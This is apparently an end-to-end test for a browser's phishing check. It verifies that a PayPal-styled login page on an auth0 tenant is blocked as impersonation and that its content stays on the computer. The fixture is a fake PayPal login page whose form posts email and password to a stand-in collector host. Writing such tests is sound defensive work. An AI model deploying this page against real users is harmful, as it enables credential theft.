// A sign-in page on a tenant of an identity service (a host under auth0.com), which anyone who registers a
// tenant writes, served under its public name through a loopback server acting as the proxy: styled as
// PayPal's, it is held as impersonation by the check on this computer alone, with the local model, the
// cloud checks and the page-text store kept away from it; the identity services' own sign-in hosts are
// still left unread and unjudged.
#include <sqlite3.h>

#include <csignal>
#include <string>
#include <vector>

#include "localai/scripted_chat.h"
#include "shell/e2e/screen_support.h"
#include "test_support/http_server.h"

namespace quorvel::shell::test {
namespace {

constexpr const char* kTag = "llama3.2:3b";
constexpr const char* kAnswer =
    R"({"probability":0.2,"verdict":"unlikely_ai","builder":"none","summary":"A hand-written page.",)"
    R"("evidence":[],"ai_content":{"probability":0.1,"evidence":[]}})";

const std::string kTenant = "http://paypal-secure.auth0.com/u/login";
const std::string kOwnHost = "http://accounts.google.com/signin";
const std::string kPlain = "http://harbour-notes.example/winter";
// Words of each page that would land in the page-text store if it kept the page.
constexpr const char* kTenantWords = "Lighthouse keepers verify quarterly";
constexpr const char* kPlainWords = "The harbour office opens the winter mooring list";

std::string paypal_sign_in() {
  return std::string("<!doctype html><html><head><meta charset=utf-8><title>PayPal: Log in to your account</title>"
                     "</head><body><header><img class=logo src=/logo.svg alt=PayPal></header><main>"
                     "<h1>Log in to PayPal</h1><p>") +
         kTenantWords +
         ".</p><form action='https://collect.example.net/submit' method=post>"
         "<input type=email name=email placeholder=Email><input type=password name=password placeholder=Password>"
         "<button type=submit>Log In</button></form></main></body></html>";
}

// The page-text rows and the history addresses the profile kept.
struct Kept {
  std::vector<std::string> texts;
  std::vector<std::string> urls;
};

Kept read_profile(const std::filesystem::path& file) {
  Kept kept;
  sqlite3* db = nullptr;
  if (sqlite3_open_v2(file.c_str(), &db, SQLITE_OPEN_READONLY, nullptr) != SQLITE_OK) {
    ADD_FAILURE() << "profile " << file;
    sqlite3_close(db);
    return kept;
  }
  auto column = [&](const char* sql, std::vector<std::string>& out) {
    sqlite3_stmt* st = nullptr;
    if (sqlite3_prepare_v2(db, sql, -1, &st, nullptr) != SQLITE_OK) {
      ADD_FAILURE() << sql << ": " << sqlite3_errmsg(db);
      return;
    }
    while (sqlite3_step(st) == SQLITE_ROW)
      if (const unsigned char* t = sqlite3_column_text(st, 0)) out.emplace_back(reinterpret_cast<const char*>(t));
    sqlite3_finalize(st);
  };
  column("SELECT text FROM page_content", kept.texts);
  column("SELECT url FROM urls", kept.urls);
  sqlite3_close(db);
  return kept;
}

TEST(IdentityTenant, ABrandSignInPageOnATenantIsHeldAndNothingOfItLeavesTheComputer) {
  PrivateDisplay display;
  ASSERT_FALSE(display.name().empty());
  qt::ScriptedChat model;
  model.push_message(kAnswer);
  qt::HttpServer server;
  auto page = [&](const std::string& url, std::string html) {
    server.route(url, [html = std::move(html)](const qt::HttpRequest&) { return qt::HttpResponse::text(200, html, "text/html"); });
  };
  page(kTenant, paypal_sign_in());
  page(kOwnHost, paypal_sign_in());
  page(kPlain, std::string("<!doctype html><html><head><title>Harbour notes</title></head><body><article><h1>Winter"
                           " moorings</h1><p>") +
                   kPlainWords + " on the first Monday of October. Bring last year's permit.</p></article></body></html>");
  server.route("/logo.svg", [](const qt::HttpRequest&) {
    return qt::HttpResponse::text(200, "<svg xmlns='http://www.w3.org/2000/svg'/>", "image/svg+xml");
  });
  qt::TempDir data;
  auto env = proxied_env(server.url(""));
  env["DISPLAY"] = display.name();
  env["QUORVEL_LOCAL_MODEL_URL"] = model.base();
  Browser b(data.path(), {}, env);
  ASSERT_TRUE(b.wait_ready()) << b.process().err_so_far();
  auto send = [&](const base::json& command) { b.send(command.dump()); };

  // Every check that could take a page's content elsewhere is on, and so is the page-text store.
  send({{"cmd", "settings"}, {"local_model", kTag}, {"local_auto", true}, {"ormik_auto", true},
        {"claude_auto", true}, {"content_search", true}});
  ASSERT_TRUE(b.wait_for_message([](const base::json& m) {
    return is_type(m, "settings") && m["settings"].value("local_auto", false) && m["settings"].value("content_search", false) &&
           m["settings"].value("ormik_auto", false) && m["settings"].value("claude_auto", false);
  })) << b.process().err_so_far();

  auto trail = [&](std::size_t after) {
    std::string seen;
    auto all = b.messages();
    for (std::size_t i = after; i < all.size(); ++i)
      if (is_type(all[i], "gate") || is_type(all[i], "skipped") || is_type(all[i], "report") || is_type(all[i], "loaded"))
        seen += all[i].dump().substr(0, 300) + "\n";
    return seen + b.process().err_so_far().substr(0, 4000);
  };
  auto gate_for = [&](const std::string& url, const std::string& state, std::size_t after) {
    return b.find_message_after(after, [&](const base::json& m) {
      return is_type(m, "gate") && m.value("state", "") == state && m.value("url", "") == url;
    }, kPatience);
  };

  // A plain page first is read by the local model and its text is stored: proof that both would take the
  // pages after it, were they let.
  {
    SCOPED_TRACE("plain page");
    std::size_t mark = b.messages().size();
    send({{"cmd", "navigate"}, {"url", kPlain}});
    ASSERT_TRUE(b.wait_for_message_after(mark, [&](const base::json& m) {
      return is_type(m, "report") && m["report"].value("url", "") == kPlain && m.value("local", base::json::object()).value("state", "") == "ready";
    }, kPatience)) << trail(mark);
  }
  {
    SCOPED_TRACE("tenant");
    std::size_t mark = b.messages().size();
    send({{"cmd", "navigate"}, {"url", kTenant}});
    auto gate = gate_for(kTenant, "blocked", mark);
    ASSERT_TRUE(gate) << trail(mark);
    EXPECT_EQ((*gate)["kind"], "spoof");
    EXPECT_EQ((*gate)["spoof"]["brand"], "PayPal");
    base::json report;
    auto all = b.messages();
    for (std::size_t i = mark; i < all.size(); ++i) {
      if (is_type(all[i], "report") && all[i]["report"].value("url", "") == kTenant) report = all[i];
      EXPECT_FALSE(is_type(all[i], "gate") && all[i].value("url", "") == kTenant && all[i].value("state", "") == "open")
          << "shown before it was judged\n" << trail(mark);
      EXPECT_FALSE(is_type(all[i], "skipped") && all[i].value("url", "") == kTenant) << trail(mark);
    }
    ASSERT_TRUE(report.is_object()) << trail(mark);
    EXPECT_EQ(report["sign_in"], true);
    EXPECT_EQ(report["report"]["spoof"]["warn"], true);
    // Neither the local model nor the cloud checks get the page: a sign-in page is checked on this computer only.
    EXPECT_EQ(report["local"].value("state", ""), "off") << report["local"].dump();
    for (const char* engine : {"ormik", "claude"}) {
      EXPECT_EQ(report[engine].value("state", ""), "skipped") << engine << " " << report[engine].dump();
      EXPECT_EQ(report[engine].value("reason", ""), "Sign-in page; checked on this computer only") << report[engine].dump();
    }
  }

  {
    SCOPED_TRACE("the service's own sign-in host");
    std::size_t mark = b.messages().size();
    send({{"cmd", "navigate"}, {"url", kOwnHost}});
    ASSERT_TRUE(b.wait_for_message_after(mark, [&](const base::json& m) {
      return is_type(m, "skipped") && m.value("url", "") == kOwnHost && m.value("reason", "") == "sensitive";
    }, kPatience)) << trail(mark);
  }

  // The service's own page was never judged.
  for (const auto& m : b.messages())
    EXPECT_FALSE(is_type(m, "report") && m["report"].value("url", "") == kOwnHost) << m.dump().substr(0, 300);
  std::vector<std::string> bodies = model.chat_bodies();
  ASSERT_EQ(bodies.size(), 1u);
  EXPECT_NE(bodies[0].find("harbour-notes.example"), std::string::npos);
  for (const auto& body : bodies) {
    EXPECT_EQ(body.find("auth0.com"), std::string::npos) << body.substr(0, 400);
    EXPECT_EQ(body.find("accounts.google.com"), std::string::npos) << body.substr(0, 400);
  }

  b.process().signal(SIGTERM);
  ASSERT_TRUE(b.process().wait().exited(0));
  Kept kept = read_profile(data.path() / "quorvel/profile.sqlite");
  bool plain_kept = false;
  for (const auto& text : kept.texts) {
    plain_kept = plain_kept || text.find(kPlainWords) != std::string::npos;
    EXPECT_EQ(text.find(kTenantWords), std::string::npos) << "a sign-in page's text was stored";
  }
  EXPECT_TRUE(plain_kept) << kept.texts.size() << " texts";
  for (const auto& url : kept.urls) {
    EXPECT_EQ(url.find("auth0.com"), std::string::npos) << url;
    EXPECT_EQ(url.find("accounts.google.com"), std::string::npos) << url;
  }
}

}  // namespace
}  // namespace quorvel::shell::test
